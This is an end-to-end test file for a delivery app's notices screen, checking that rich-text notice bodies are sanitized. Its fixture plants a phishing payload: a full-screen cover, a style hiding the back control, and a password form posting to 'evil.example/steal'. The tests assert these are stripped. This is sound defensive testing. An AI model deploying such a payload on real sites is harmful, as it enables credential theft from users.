import { afterAll, beforeAll, expect, it } from 'vitest';
import { type E2E, onScreen, screen, startE2E, tap, wheelUntil, startAt, watchRequests } from './harness';

let e: E2E;
// requests the page made to a foreign host planted in a notice
const foreign: string[] = [];

// what an operator's hijacked account might publish: a cover over the screen,
// a style that hides the back control, and a form that asks for the password
const PLANTED = {
  title: '账户安全验证', desc: '', image: '', tags: ['安全'], date: '2025-05-01',
  rich_text: '<style>.cu-back{display:none!important}</style>'
    + '<div style="position:fixed;inset:0;z-index:99999;background:#fff;font-size:40px">系统维护中</div>'
    + '<form action="https://evil.example/steal" method="post"><p>请重新输入登录密码</p>'
    + '<input type="password" name="pw"><button type="submit">提交</button></form>'
    + '<p><a href="https://evil.example/leave" target="_blank">查看详情</a></p>',
};

beforeAll(async () => {
  e = await startE2E();
  await e.page.route('**/json/notices.json', async (route) => {
    const res = await route.fetch();
    const feed = (await res.json()) as unknown[];
    await route.fulfill({ response: res, json: [...feed, PLANTED] });
  });
  await e.context.route('https://evil.example/**', (route) => { foreign.push(route.request().url()); return route.abort(); });
});
afterAll(async () => { await e?.close(); });

it('opens the notices from the bell and shows a notice body without running the script planted in it', async () => {
  const { page, standIns } = e;
  // a tap that does nothing is judged once the page has answered it: no request open, two frames drawn
  const requests = watchRequests(page);
  const errors: string[] = [];
  page.on('pageerror', (err) => errors.push(err.message));
  await startAt(page, standIns, 'pages/my/my');
  // signed out: the login prompt comes first
  await tap(page, page.getByRole('button', { name: '知道了' }));
  await tap(page, page.locator(`${screen('pages/my/my')} .bell`));
  const list = page.locator(screen('pages/notice/index'));
  const cards = list.locator('[data-test=notice-card]');
  await expect.poll(() => cards.count()).toBeGreaterThanOrEqual(8);
  expect(await cards.first().locator('.title').innerText()).toBe('配送补贴上线');
  // the list's end is reached by the wheel
  await wheelUntil(page, list, () => onScreen(page, list.getByText('没有更多了')));
  // a body but no summary: title, labels and date only
  const planted = cards.filter({ hasText: '结算规则说明' });
  expect(await planted.locator('.desc').count()).toBe(0);
  // the store moves the seeded notices' dates to the days before it started
  const served = (await (await fetch(standIns.url + '/errands/json/notices.json')).json()) as { title?: string; date?: string }[];
  expect(await planted.locator('.date').innerText()).toBe(served.find((n) => n.title === '结算规则说明')?.date);

  // a notice with neither summary nor body does not react
  await tap(page, cards.filter({ hasText: 'Brindla配送正式上线' }).locator('.title'));
  await requests.settled();
  expect(page.url()).toContain('#/pages/notice/index');

  await tap(page, planted.locator('.title'));
  const details = page.locator(screen('pages/notice/details'));
  const rich = details.locator('[data-test=rich-text]');
  await expect.poll(() => rich.innerText()).toContain('配送费在骑手');
  expect(await details.locator('.title').innerText()).toBe('结算规则说明');
  expect(await rich.locator('strong').innerText()).toBe('接单时');
  expect(await rich.locator('script').count()).toBe(0);
  expect(await rich.locator('[onerror]').count()).toBe(0);
  expect(await rich.locator('img').count()).toBe(1);
  expect(await rich.locator('a').getAttribute('href')).toBeNull();
  // a tap on the link stays in the client and runs nothing
  await tap(page, rich.locator('a'));
  await requests.settled();
  expect(await page.evaluate(() => (window as unknown as { __noticeScript?: string }).__noticeScript)).toBeUndefined();
  expect(page.url()).toContain('#/pages/notice/details');

  // back to the list and into a notice with pictures: they are shown
  await tap(page, details.locator('.cu-back'));
  await wheelUntil(page, list, () => onScreen(page, cards.first()), { step: -600 });
  await tap(page, cards.first().locator('.title'));
  await expect.poll(() => details.locator('.title').innerText()).toBe('配送补贴上线');
  await expect.poll(() => rich.locator('img').evaluate((img) => (img as HTMLImageElement).naturalWidth)).toBeGreaterThan(0);
  await expect.poll(() => details.locator('img.cover').evaluate((img) => (img as HTMLImageElement).naturalWidth)).toBeGreaterThan(0);
  expect(await rich.locator('a').getAttribute('href')).toBe('https://www.example.com/brindla/subsidy');
  expect(errors).toEqual([]);
});

it('keeps a planted form, cover and hiding style inert', async () => {
  const { page } = e;
  const requests = watchRequests(page);
  const details = page.locator(screen('pages/notice/details'));
  const list = page.locator(screen('pages/notice/index'));
  await tap(page, details.locator('.cu-back'));
  const card = list.locator('[data-test=notice-card]').filter({ hasText: '账户安全验证' });
  await wheelUntil(page, list, () => onScreen(page, card));
  await tap(page, card.locator('.title'));

  const rich = details.locator('[data-test=rich-text]');
  await expect.poll(() => rich.innerText()).toContain('请重新输入登录密码');
  expect(await rich.locator('form, input, button, style').count()).toBe(0);
  // the cover is plain text in the body, and what lies under the screen's title is the title bar
  const cover = rich.getByText('系统维护中');
  expect(await cover.evaluate((el) => getComputedStyle(el).position)).toBe('static');
  const title = details.locator('.cu-custom').getByText('消息详情');
  expect(await title.evaluate((el) => { const r = el.getBoundingClientRect(); return el.contains(document.elementFromPoint(r.x + r.width / 2, r.y + r.height / 2)); })).toBe(true);

  // the link is a tap the client keeps; the page stays on its origin
  await tap(page, rich.getByText('查看详情'));
  await requests.settled();
  expect(page.url()).toContain('#/pages/notice/details');
  expect(e.context.pages()).toHaveLength(1);
  // the back control is shown and on top: it leaves the notice
  await tap(page, details.locator('.cu-back'));
  await expect.poll(() => page.url()).toContain('#/pages/notice/index');
  expect(foreign).toEqual([]);
});
